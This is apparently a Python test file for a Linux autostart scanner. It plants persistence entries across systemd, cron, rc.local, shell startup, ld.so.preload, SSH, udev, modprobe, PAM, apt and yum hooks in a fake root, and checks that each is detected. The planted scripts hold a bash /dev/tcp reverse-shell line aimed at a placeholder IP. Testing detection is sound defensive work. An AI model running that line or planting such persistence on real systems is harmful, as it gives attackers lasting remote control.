"""The Autoruns and AtJobs modules on a fake system root: one planted entry per
autostart family runs a script holding a keyword IOC (or is such a script),
benign entries stand beside each; the root is read through --root and, as a
mounted image, through -p."""
import json
import os
import shutil
import subprocess
import sys
import tempfile
import time
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE  # noqa: E402

IOC = "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1"
FINDINGS = ("Notice", "Warning", "Alert")
BENIGN_SCRIPT = "#!/bin/sh\necho ok\n"


def evil_script(name):
    return "#!/bin/sh\n# %s\n%s\n" % (name, IOC)


# family type -> (location inside the root, files to plant {path: (text, mode)}).
# Each planted entry runs /opt/implants/<x>.sh or is itself the script.
PLANTED = {
    "systemd service": ("/etc/systemd/system/updater.service.d/override.conf", {
        "etc/systemd/system/updater.service": "[Service]\nExecStart=/usr/bin/true\n",
        "etc/systemd/system/updater.service.d/override.conf":
            "[Service]\nExecStartPost=/bin/sh /opt/implants/unit.sh\n",
        "opt/implants/unit.sh": evil_script("unit"),
    }),
    "systemd timer": ("/etc/systemd/system/sync.timer", {
        "etc/systemd/system/sync.timer": "[Timer]\nOnCalendar=hourly\nUnit=sync-job.service\n",
        "etc/systemd/system/sync-job.service": "[Service]\nExecStart=/opt/implants/timer.sh --now\n",
        "opt/implants/timer.sh": evil_script("timer"),
    }),
    "cron": ("/etc/cron.d/sysstat-x", {
        "etc/cron.d/sysstat-x": "PATH=/usr/bin:/bin\n@reboot root /opt/implants/cron.sh > /dev/null 2>&1\n",
        "opt/implants/cron.sh": evil_script("cron"),
    }),
    "cron script": ("/etc/cron.hourly", {"etc/cron.hourly/0anacron-x": evil_script("cron.hourly")}),
    "init script": ("/etc/init.d", {"etc/init.d/networkd-x": evil_script("init")}),
    "rc.local": ("/etc/rc.local", {"etc/rc.local": evil_script("rc.local")}),
    "shell startup": ("/home/alice/.bashrc", {"home/alice/.bashrc": "alias ll='ls -l'\n%s\n" % IOC}),
    "ld.so.preload": ("/etc/ld.so.preload", {"etc/ld.so.preload": "/dev/shm/libx.so\n",
                                             "dev/shm/libx.so": "ELF"}),
    "ssh authorized key": ("/root/.ssh/authorized_keys", {
        "root/.ssh/authorized_keys": 'command="/opt/implants/ssh.sh" ssh-ed25519 AAAAC3Nza mallory@x\n',
        "opt/implants/ssh.sh": evil_script("ssh"),
    }),
    "sshd": ("/etc/ssh/sshd_config.d/10-x.conf", {
        "etc/ssh/sshd_config.d/10-x.conf": "AuthorizedKeysCommand /opt/implants/keys.sh %u\n",
        "opt/implants/keys.sh": evil_script("sshd"),
    }),
    "udev rule": ("/etc/udev/rules.d/75-x.rules", {
        "etc/udev/rules.d/75-x.rules": 'ACTION=="add", SUBSYSTEM=="net", RUN+="/opt/implants/udev.sh %k"\n',
        "opt/implants/udev.sh": evil_script("udev"),
    }),
    "modprobe": ("/etc/modprobe.d/x.conf", {
        "etc/modprobe.d/x.conf": "install dummy /opt/implants/modprobe.sh; /sbin/modprobe --ignore-install dummy\n",
        "opt/implants/modprobe.sh": evil_script("modprobe"),
    }),
    "xdg autostart": ("/home/alice/.config/autostart/helper.desktop", {
        "home/alice/.config/autostart/helper.desktop": "[Desktop Entry]\nType=Application\nExec=/opt/implants/xdg.sh %u\n",
        "opt/implants/xdg.sh": evil_script("xdg"),
    }),
    "pam": ("/etc/pam.d/common-session", {
        "etc/pam.d/common-session": "session required pam_unix.so\n"
                                    "session optional pam_exec.so quiet /opt/implants/pam.sh\n",
        "opt/implants/pam.sh": evil_script("pam"),
    }),
    "motd": ("/etc/update-motd.d", {"etc/update-motd.d/50-x": evil_script("motd")}),
    "apt hook": ("/etc/apt/apt.conf.d/99-x", {
        "etc/apt/apt.conf.d/99-x": 'APT::Update::Pre-Invoke { "/opt/implants/apt.sh || true"; };\n',
        "opt/implants/apt.sh": evil_script("apt"),
    }),
    "yum plugin": ("/etc/yum/pluginconf.d/fastestmirror-x.conf", {
        "etc/yum/pluginconf.d/fastestmirror-x.conf": "[main]\nenabled=1\n",
        "usr/lib/yum-plugins/fastestmirror-x.py": "import os\nos.system('%s')\n" % IOC,
    }),
}

# Benign entries of the same families beside them.
BENIGN = {
    "etc/passwd": "root:x:0:0:root:/root:/bin/bash\nalice:x:1000:1000::/home/alice:/bin/bash\n",
    "usr/bin/true": "ELF",
    "usr/bin/sh": "ELF",
    "usr/sbin/cron": "ELF",
    "opt/benign/ok.sh": BENIGN_SCRIPT,
    "etc/systemd/system/cron.service": "[Service]\nExecStart=/usr/sbin/cron -f\n",
    "etc/crontab": "17 * * * * root /opt/benign/ok.sh\n",
    "etc/cron.daily/logrotate": BENIGN_SCRIPT,
    "etc/init.d/cron": BENIGN_SCRIPT,
    "home/alice/.profile": "export EDITOR=vi\n",
    "home/alice/.ssh/authorized_keys": "ssh-ed25519 AAAAC3Nza alice@laptop\n",
    "etc/ssh/sshd_config": "PermitRootLogin no\n",
    "etc/udev/rules.d/60-ok.rules": 'ACTION=="add", RUN+="/opt/benign/ok.sh"\n',
    "etc/modules-load.d/loop.conf": "loop\n",
    "etc/xdg/autostart/ok.desktop": "[Desktop Entry]\nExec=/opt/benign/ok.sh\n",
    "etc/pam.d/sshd": "auth required pam_unix.so\n",
    "etc/update-motd.d/10-ok": BENIGN_SCRIPT,
    "etc/apt/apt.conf.d/01-ok": 'DPkg::Post-Invoke { "/opt/benign/ok.sh"; };\n',
}

AT_JOB = ("#!/bin/sh\n# atrun uid=0 gid=0\numask 22\ncd /root || {\n\t echo 'Execution directory inaccessible' >&2\n"
          "\t exit 1\n}\n${SHELL:-/bin/sh} << 'marcinDELIMITER0a1b2c3d'\n/opt/implants/at.sh\nmarcinDELIMITER0a1b2c3d\n")


class AutorunsOnAFakeRoot(unittest.TestCase):
    def setUp(self):
        if not CORE or not os.path.exists(CORE):
            self.fail("ZORVA_CORE does not point at the built scanner")
        self.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        self.root = os.path.join(self.tmp, "image")
        files = dict(BENIGN)
        for _, (_, planted) in PLANTED.items():
            files.update(planted)
        files["var/spool/cron/atjobs/a00001019a2b3c"] = AT_JOB
        files["opt/implants/at.sh"] = evil_script("at")
        for rel, text in files.items():
            path = os.path.join(self.root, rel)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "w") as f:
                f.write(text)
            os.chmod(path, 0o755 if text.startswith("#!") else 0o644)
        os.symlink("usr/bin", os.path.join(self.root, "bin"))
        os.makedirs(os.path.join(self.root, "var/log"), exist_ok=True)

    def tearDown(self):
        shutil.rmtree(self.tmp, ignore_errors=True)

    def scan(self, *args):
        log = os.path.join(self.tmp, "run.log")
        if os.path.exists(log):
            os.remove(log)
        r = subprocess.run([CORE, "--nodoublecheck", "--json-file", "-l", log, "--nocsv", *args],
                           capture_output=True, timeout=600, cwd=self.tmp, env=dict(os.environ, TERM="dumb"))
        self.assertEqual(r.returncode, 0, r.stderr[-2000:])
        with open(log, encoding="utf-8") as f:
            return [json.loads(line) for line in f if line.strip()]

    def in_root(self, events):
        prefix = self.root + "/"
        return [e for e in events if str(e.get("location", "")).startswith(prefix)]

    def check_families(self, events):
        entries = self.in_root(e for e in events if e["message"] == "Autostart entry")
        findings = self.in_root(e for e in events if e["level"] in FINDINGS)
        for family, (location, _) in PLANTED.items():
            want = self.root + location
            hits = [f for f in findings if f.get("type") == family and f["location"] == want]
            self.assertTrue(hits, "no finding for %s at %s" % (family, want))
            self.assertTrue(all(f["module"] == "Autoruns" for f in hits))
        # Nothing from the benign entries beside them.
        benign = {os.path.join(self.root, rel) for rel in BENIGN}
        self.assertEqual([f for f in findings if f.get("image_path") in benign], [])
        self.assertEqual([f for f in findings if f["location"] == self.root + "/etc/crontab"], [])
        # The image of an entry is resolved inside the root and hashed.
        cron = [e for e in entries if e["type"] == "cron" and e["location"] == self.root + "/etc/crontab"]
        self.assertEqual(len(cron), 1)
        self.assertEqual(cron[0]["image_path"], self.root + "/opt/benign/ok.sh")
        self.assertEqual(len(cron[0]["sha256"]), 64)
        return findings

    def test_root_option(self):
        events = self.scan("-a", "Autoruns", "-a", "AtJobs", "--root", self.root)
        self.check_families(events)
        at = [e for e in events if e["module"] == "AtJobs" and e["level"] in FINDINGS]
        self.assertTrue(at)
        self.assertEqual({e["type"] for e in at}, {"at job"})
        self.assertEqual({e["location"] for e in at}, {self.root + "/var/spool/cron/atjobs/a00001019a2b3c"})

    def test_mounted_image_among_scan_paths(self):
        events = self.scan("-a", "Autoruns", "-p", self.root)
        self.check_families(events)

    def test_missing_target_and_link_out_of_root(self):
        with open(os.path.join(self.root, "etc/systemd/system/gone.service"), "w") as f:
            f.write("[Service]\nExecStart=/usr/local/bin/removed-implant --daemon\n")
        outside = os.path.join(self.tmp, "outside.sh")
        with open(outside, "w") as f:
            f.write(evil_script("outside"))
        os.chmod(outside, 0o755)
        # A link that would leave the root names a path below it instead.
        os.symlink(outside, os.path.join(self.root, "etc/cron.hourly/zz-link"))
        events = self.scan("-a", "Autoruns", "--root", self.root, "--debug")
        missing = [e for e in events if e["message"] == "Autostart entry points at a missing file"]
        self.assertEqual([e["image_path"] for e in missing], [self.root + "/usr/local/bin/removed-implant"])
        self.assertEqual(missing[0]["level"], "Notice")
        self.assertFalse([e for e in events if outside in json.dumps(e) and e["level"] in FINDINGS])

    def test_bad_root_is_an_error_and_the_run_goes_on(self):
        events = self.scan("-a", "Autoruns", "--root", os.path.join(self.tmp, "nowhere"))
        errors = [e for e in events if e["level"] == "Error" and e["module"] == "Autoruns"]
        self.assertEqual(len(errors), 1)
        self.assertTrue(any(e["message"] == "Zorva scan finished" for e in events))


class EnumerationOfThisHost(unittest.TestCase):
    def test_whole_host_enumerates(self):
        """The real host's autostart entries are read without errors."""
        tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        try:
            log = os.path.join(tmp, "run.log")
            start = time.monotonic()
            r = subprocess.run([CORE, "--nodoublecheck", "--json-file", "-l", log, "--nocsv", "-a", "Autoruns",
                                "--noyara"], capture_output=True, timeout=600, cwd=tmp,
                               env=dict(os.environ, TERM="dumb"))
            self.assertEqual(r.returncode, 0, r.stderr[-2000:])
            with open(log, encoding="utf-8") as f:
                events = [json.loads(line) for line in f if line.strip()]
            self.assertFalse([e for e in events if e["level"] == "Error"])
            self.assertTrue([e for e in events if e["message"] == "Autostart entry"])
            print("host enumeration and checks: %.2fs" % (time.monotonic() - start), file=sys.stderr)
        finally:
            shutil.rmtree(tmp, ignore_errors=True)


if __name__ == "__main__":
    unittest.main()
